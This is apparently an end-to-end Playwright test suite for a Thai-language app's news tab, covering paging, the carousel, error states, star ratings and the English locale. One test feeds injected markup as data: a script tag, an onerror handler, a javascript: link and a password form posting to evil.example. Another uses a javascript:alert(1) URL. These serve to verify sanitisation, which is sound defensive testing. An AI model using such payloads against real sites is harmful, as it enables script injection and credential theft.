import { type Browser, type Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";

import { animationsDone, launchBrowser, onPhone, shot, tap } from "./harness";
import { newsItem, openNewsAsGuest } from "./news_road";
import { MEMBER, signInThroughForm, useOwnBackend, watchRequests } from "./own_backend";

const CONTENT = "/api/Default/Content";
const RATING = "/api/Default/Content/Rating";
const ALERTS = "/api/System/Notification/GetAlertHouseCount";
const ANNOUNCEMENT = encodeURIComponent("ข่าวประชาสัมพันธ์");

let browser: Browser;
/**
 * Has to be called at the top level, since it registers the hooks that start, reset and close the
 * server. Its getters throw until the server has started, so `backend.base` may only be read
 * inside a test.
 */
const backend = useOwnBackend();
beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser.close();
});

/**
 * Reads `browser` when a test calls it, not when it is defined, so it may stand here before
 * `beforeAll` has assigned the variable.
 */
const withPhone = (run: (page: Page) => Promise<void>) => onPhone(browser, run);

async function snap(page: Page, name: string): Promise<void> {
  await page.screenshot({ path: shot(`${name}.png`) });
}

const shell = (page: Page) => page.getByRole("navigation");

async function openNewsSignedIn(page: Page): Promise<void> {
  await backend.fault({ path: ALERTS, status: 200, body: [] });
  await page.goto(backend.base);
  await signInThroughForm(page, MEMBER.natural.userName, MEMBER.natural.password);
  await shell(page).waitFor();
  await page.locator('[data-route="LoginPage"]').waitFor({ state: "detached" });
  await tap(shell(page).getByRole("button", { name: "ข่าวสาร" }));
}

/**
 * `getByRole` passes over hidden elements, so `rows` counts the entries of the tab being shown and
 * not those of a hidden panel.
 */
const panel = (page: Page) => page.getByRole("tabpanel");
const rows = (page: Page) => panel(page).getByRole("listitem");
const carousel = (page: Page) => page.locator('[aria-roledescription="carousel"]');
/** The index of the dot marked current, and how many there are. */
async function dotState(page: Page): Promise<{ current: number; count: number }> {
  return carousel(page).evaluate((el) => {
    // A marked dot can match both halves of the selector, but `querySelectorAll` returns it once
    // and in document order, so the index is the dot's position. Without a marked dot `current` is
    // -1.
    const dots = [...el.querySelectorAll("span[aria-current], [class*='dots'] > span")];
    return { current: dots.findIndex((d) => d.getAttribute("aria-current") === "true"), count: dots.length };
  });
}

/** Scrolls the tab's list to its end. */
async function scrollListToEnd(page: Page): Promise<void> {
  await panel(page)
    .locator("[aria-busy], div")
    .first()
    .evaluate((el) => {
      // The browser clamps the value to the furthest possible offset, so the full height is enough
      // to land at the end.
      el.scrollTop = el.scrollHeight;
    });
}

describe("the news tab", () => {
  it("pages the announcements: one further request at the end, none after a short page", async () => {
    await withPhone(async (page) => {
      const asked = watchRequests(page, "GET", CONTENT);
      await openNewsAsGuest(page, backend);
      await expect.poll(() => rows(page).count()).toBe(6);
      await snap(page, "news-tab");
      // The privilege articles are asked for once the announcements have come.
      await expect
        .poll(() => asked.map((r) => new URL(r.url()).search))
        .toEqual([
          `?type=${ANNOUNCEMENT}&page=1&pageSize=6`,
          `?type=${encodeURIComponent("สิทธิพิเศษ")}&page=1&pageSize=6`,
        ]);
      await scrollListToEnd(page);
      await expect.poll(() => rows(page).count()).toBe(12);
      const announcementPages = () =>
        asked
          .filter((r) => r.url().includes(ANNOUNCEMENT))
          .map((r) => new URL(r.url()).searchParams.get("page"));
      expect(announcementPages()).toEqual(["1", "2"]);
      await scrollListToEnd(page);
      await expect.poll(() => rows(page).count()).toBe(14);
      expect(announcementPages()).toEqual(["1", "2", "3"]);
      // Two came on the third page: the paging has ended.
      await scrollListToEnd(page);
      await page.waitForTimeout(500);
      expect(announcementPages()).toEqual(["1", "2", "3"]);
    });
  });
});

describe("the news carousel", () => {
  it("advances every five seconds over the first three announcements and wraps to the first", async () => {
    await withPhone(async (page) => {
      await page.clock.install({ time: new Date("2026-03-01T09:00:00") });
      await openNewsAsGuest(page, backend);
      await expect.poll(() => dotState(page)).toEqual({ current: 0, count: 3 });
      const now = await page.evaluate(() => Date.now());
      await page.clock.pauseAt(now + 200);
      const start = (await dotState(page)).current;
      for (const step of [1, 2, 3]) {
        await page.clock.runFor(5000);
        await expect.poll(async () => (await dotState(page)).current).toBe((start + step) % 3);
      }
    });
  });

  it("shows as many pages and dots as announcements came, fewer than three too", async () => {
    await withPhone(async (page) => {
      await backend.fault({
        path: CONTENT,
        status: 200,
        body: [newsItem({ contentId: "A" }), newsItem({ contentId: "B" })],
      });
      await openNewsAsGuest(page, backend);
      await expect.poll(() => dotState(page)).toEqual({ current: 0, count: 2 });
      expect(await carousel(page).getByRole("button").count()).toBe(2);
    });
  });
});

describe("the news tab's states", () => {
  it("shows the server-unavailable text in the carousel and both tabs after failed loads, and a pull retries", async () => {
    await withPhone(async (page) => {
      await backend.fault({ path: CONTENT, status: 500, times: 2 });
      await openNewsAsGuest(page, backend);
      const text = "เซิร์ฟเวอร์ไม่พร้อมใช้งาน กรุณาลองใหม่อีกครั้งภายหลัง";
      await page.getByRole("alert").filter({ hasText: text }).waitFor();
      expect(await page.locator("section").getByText(text).count()).toBe(1);
      await tap(page.getByRole("tab", { name: "สิทธิพิเศษ" }));
      await panel(page).getByText(text).waitFor();
      await snap(page, "news-failed");
      await tap(page.getByRole("tab", { name: "ประชาสัมพันธ์" }));
      await tap(panel(page).getByRole("button", { name: "ลองอีกครั้ง" }));
      await expect.poll(() => rows(page).count()).toBe(6);
    });
  });

  it("shows a spinner for an empty announcement list and the privileges' own empty text", async () => {
    await withPhone(async (page) => {
      await backend.fault({ path: CONTENT, status: 200, body: [], times: 2 });
      await openNewsAsGuest(page, backend);
      await tap(page.getByRole("tab", { name: "สิทธิพิเศษ" }));
      await panel(page).getByText("ยังไม่มีสิทธิพิเศษ").waitFor();
      await tap(page.getByRole("tab", { name: "ประชาสัมพันธ์" }));
      await panel(page).getByRole("progressbar").waitFor();
      expect(await page.locator("section").getByRole("progressbar").count()).toBe(1);
      expect(await panel(page).getByText("ไม่มี").count()).toBe(0);
    });
  });

  it("draws a row without score, view or date, and bad pictures as the placeholder", async () => {
    await withPhone(async (page) => {
      await backend.fault({
        path: CONTENT,
        status: 200,
        body: [
          newsItem({
            contentId: "A",
            title: "ไม่มีคะแนน",
            score: null,
            view: null,
            createdDate: null,
            fileBase64: "not base64!",
          }),
          newsItem({
            contentId: "B",
            title: "ไม่ใช่รูป",
            score: 3,
            view: 12,
            fileBase64: "data:image/png;base64,aGVsbG8=",
          }),
        ],
      });
      await openNewsAsGuest(page, backend);
      await expect.poll(() => rows(page).count()).toBe(2);
      const first = rows(page).nth(0);
      const second = rows(page).nth(1);
      expect(await first.innerText()).toBe("ไม่มีคะแนน\nข่าวประชาสัมพันธ์\nไม่ระบุวันที่\n0 view");
      expect(await first.locator('svg[data-on="true"]').count()).toBe(0);
      expect(await second.innerText()).toBe("ไม่ใช่รูป\nข่าวประชาสัมพันธ์\n5 มีนาคม 2568\n12 view");
      expect(await second.locator('svg[data-on="true"]').count()).toBe(3);
      await expect.poll(() => second.locator("[data-placeholder]").count()).toBe(1);
      expect(await first.locator("[data-placeholder]").count()).toBe(1);
      expect(await page.locator("section [data-placeholder]").count()).toBe(2);
    });
  });
});

describe("opening a news item", () => {
  // Screens below the open one stay in the document, so the last page element is the one opened
  // most recently.
  const detail = (page: Page) => page.locator('[data-kind="page"]').last();

  it("opens the tapped item with the rating row, and posts the chosen stars as the exact body", async () => {
    await withPhone(async (page) => {
      await openNewsSignedIn(page);
      const posted = watchRequests(page, "POST", RATING);
      await tap(rows(page).first());
      await detail(page).getByRole("heading", { name: "ประชาสัมพันธ์", level: 1 }).waitFor();
      await detail(page).getByText("ให้คะแนนข่าวนี้").waitFor();
      await snap(page, "news-detail");
      const stars = detail(page).getByRole("group", { name: "ให้คะแนนข่าวนี้" }).getByRole("button");
      expect(await stars.count()).toBe(5);
      await tap(stars.nth(3));
      await expect.poll(() => posted.length).toBe(1);
      expect(posted[0]!.postData()).toBe('{"TindralContentId":"N-0001","Rate":4}');
      await expect.poll(() => detail(page).locator('svg[data-on="true"]').count()).toBe(4);
    });
  });

  it("shows a bare rating reply as read-only stars", async () => {
    await withPhone(async (page) => {
      await openNewsSignedIn(page);
      await backend.fault({ method: "GET", path: RATING, status: 200, body: 3 });
      await tap(rows(page).first());
      await detail(page).getByText("ให้คะแนนข่าวนี้").waitFor();
      expect(await detail(page).getByRole("img", { name: "ให้คะแนนข่าวนี้: 3/5" }).count()).toBe(1);
      expect(await detail(page).getByRole("group", { name: "ให้คะแนนข่าวนี้" }).count()).toBe(0);
    });
  });

  it.each([
    { what: "a failed rating read", fault: { method: "GET", path: RATING, status: 500 } },
    { what: "a failed detail read", fault: { method: "GET", path: `${CONTENT}/detail`, status: 404 } },
  ])("opens the item without the rating row after $what", async ({ fault }) => {
    await withPhone(async (page) => {
      await openNewsSignedIn(page);
      await backend.fault(fault);
      await tap(rows(page).first());
      await detail(page).getByRole("button", { name: "อ่านเพิ่มเติม" }).waitFor();
      expect(await detail(page).getByText("ให้คะแนนข่าวนี้").count()).toBe(0);
      expect(await detail(page).locator("svg[data-on]").count()).toBe(0);
    });
  });

  it("puts the stars back when the rating post fails", async () => {
    await withPhone(async (page) => {
      await openNewsSignedIn(page);
      await tap(rows(page).first());
      const stars = detail(page).getByRole("group", { name: "ให้คะแนนข่าวนี้" }).getByRole("button");
      await stars.first().waitFor();
      await backend.fault({ method: "POST", path: RATING, status: 500 });
      const answered = page.waitForResponse(
        (r) => new URL(r.url()).pathname === RATING && r.request().method() === "POST",
      );
      await tap(stars.nth(4));
      await answered;
      await expect.poll(() => detail(page).locator('svg[data-on="true"]').count()).toBe(0);
    });
  });

  it("renders injected markup inert: no script, handler, script link or form does anything", async () => {
    await withPhone(async (page) => {
      const dialogs: string[] = [];
      page.on("dialog", (d) => {
        dialogs.push(d.message());
        void d.dismiss();
      });
      await backend.fault({
        path: CONTENT,
        status: 200,
        body: [
          newsItem({
            contentId: "EVIL",
            detail:
              '<div>ข้อความ</div><script>window.__hit = "script"</script>' +
              '<img src="x" onerror="window.__hit = \'onerror\'">' +
              '<a id="js" href="javascript:window.__hit=\'link\'">ลิงก์</a>' +
              '<form action="https://evil.example/steal"><input name="password"><button>ส่ง</button></form>',
          }),
        ],
      });
      await openNewsAsGuest(page, backend);
      await tap(rows(page).first());
      const body = detail(page).locator("article");
      await body.getByText("ข้อความ").waitFor();
      await tap(body.getByText("ลิงก์"));
      await page.waitForTimeout(300);
      expect(await page.evaluate(() => (window as unknown as { __hit?: string }).__hit)).toBeUndefined();
      expect(dialogs).toEqual([]);
      expect(await body.locator("script, form, input, iframe").count()).toBe(0);
      expect(await body.locator("a").getAttribute("href")).toBeNull();
      expect(await body.locator("[onerror]").count()).toBe(0);
    });
  });

  it("shows the snack bar when the item has no address to open", async () => {
    await withPhone(async (page) => {
      await backend.fault({
        path: CONTENT,
        status: 200,
        body: [newsItem({ referenceUrl: "javascript:alert(1)" })],
      });
      await openNewsAsGuest(page, backend);
      await tap(rows(page).first());
      await tap(detail(page).getByRole("button", { name: "อ่านเพิ่มเติม" }));
      await page.getByRole("status").filter({ hasText: "ไม่มีข่าวเพิ่มเติม" }).waitFor();
    });
  });
});

/** The screen at phone size, then at desktop size (the shell lays out anew: its pictures load again). */
async function snapBoth(page: Page, name: string): Promise<void> {
  for (const [width, height] of [
    [360, 690],
    [1280, 800],
  ] as const) {
    await page.setViewportSize({ width, height });
    await animationsDone(page);
    await page.waitForFunction(() => [...document.images].every((image) => image.complete));
    await snap(page, `${name}_${width}`);
  }
  await page.setViewportSize({ width: 360, height: 690 });
}

describe("the news carousel across showings, pulls and further pages", () => {
  /** Pulls the tab's list down from its top, as a finger would. */
  async function pullToRefresh(page: Page): Promise<void> {
    const box = (await rows(page).first().boundingBox())!;
    await page.mouse.move(180, box.y + 10);
    await page.mouse.down();
    await page.mouse.move(180, box.y + 260, { steps: 12 });
    await page.mouse.up();
  }

  it("fills the carousel when the tab was left during its first load and shown again", async () => {
    await withPhone(async (page) => {
      await backend.fault({ path: CONTENT, delayMs: 1500 });
      const firstPage = page.waitForResponse((r) => new URL(r.url()).pathname === CONTENT);
      await openNewsAsGuest(page, backend);
      await tap(shell(page).getByRole("button", { name: "หมวดหมู่" }));
      await tap(shell(page).getByRole("button", { name: "ข่าวสาร" }));
      await firstPage;
      await expect.poll(() => dotState(page)).toEqual({ current: 0, count: 3 });
      expect(await carousel(page).getByRole("button").count()).toBe(3);
      await snapBoth(page, "news_shown_again");
    });
  });

  it("moves the carousel back to the first page after a pull, and starts its timer afresh", async () => {
    await withPhone(async (page) => {
      await page.clock.install({ time: new Date("2026-03-01T09:00:00") });
      await openNewsAsGuest(page, backend);
      await expect.poll(() => dotState(page)).toEqual({ current: 0, count: 3 });
      await page.clock.pauseAt((await page.evaluate(() => Date.now())) + 200);
      await page.clock.runFor(5000);
      await expect.poll(async () => (await dotState(page)).current).toBe(1);
      await page.clock.resume();

      const refreshed = page.waitForResponse((r) => new URL(r.url()).search.includes("page=1"));
      await pullToRefresh(page);
      await refreshed;
      await expect.poll(() => dotState(page)).toEqual({ current: 0, count: 3 });
      await page.clock.pauseAt((await page.evaluate(() => Date.now())) + 200);
      await page.clock.runFor(5000);
      await expect.poll(async () => (await dotState(page)).current).toBe(1);
    });
  });

  it("ends the announcements with their last row, and no retry that does nothing, when a further page fails", async () => {
    await withPhone(async (page) => {
      const asked = watchRequests(page, "GET", CONTENT);
      // The privilege articles come last: only then can the fault take nothing but the next page.
      const privileges = page.waitForResponse((r) => r.url().includes(encodeURIComponent("สิทธิพิเศษ")));
      await openNewsAsGuest(page, backend);
      await privileges;
      await expect.poll(() => rows(page).count()).toBe(6);
      await backend.fault({ path: CONTENT, status: 500 });
      const failed = page.waitForResponse((r) => new URL(r.url()).pathname === CONTENT);
      await scrollListToEnd(page);
      expect((await failed).status()).toBe(500);
      await expect.poll(() => panel(page).getByRole("progressbar").count()).toBe(0);
      expect(await panel(page).getByRole("button", { name: "ลองอีกครั้ง" }).count()).toBe(0);
      expect(await panel(page).getByRole("alert").count()).toBe(0);
      expect(await rows(page).count()).toBe(6);
      await snapBoth(page, "news_failed_page");
      // The paging has ended until a pull: the end of the list asks for nothing more.
      await panel(page).locator('[data-paging="off"]').waitFor({ state: "attached" });
      await scrollListToEnd(page);
      expect(asked).toHaveLength(3);
    });
  });
});

describe("the news tab in English", () => {
  it("shows its tabs, carousel and rows in English, and opens a privilege", async () => {
    await withPhone(async (page) => {
      await page.addInitScript(() => localStorage.setItem("tindral.language_code", '"en"'));
      await page.goto(backend.base);
      await tap(page.getByRole("button", { name: "Continue without signing in" }));
      await page.locator('[data-route="LoginPage"]').waitFor({ state: "detached" });
      await tap(shell(page).getByRole("button", { name: "News" }));
      await expect.poll(() => rows(page).count()).toBe(6);
      await expect.poll(() => dotState(page)).toEqual({ current: 0, count: 3 });
      expect(await rows(page).first().innerText()).toContain(" view");
      await snapBoth(page, "news_en");
      await tap(page.getByRole("tab", { name: "Privileges" }));
      await expect.poll(() => rows(page).count()).toBeGreaterThan(0);
      await tap(rows(page).first());
      await page
        .locator('[data-kind="page"]')
        .last()
        .getByRole("heading", { name: "Privileges", level: 1 })
        .waitFor();
    });
  });
});
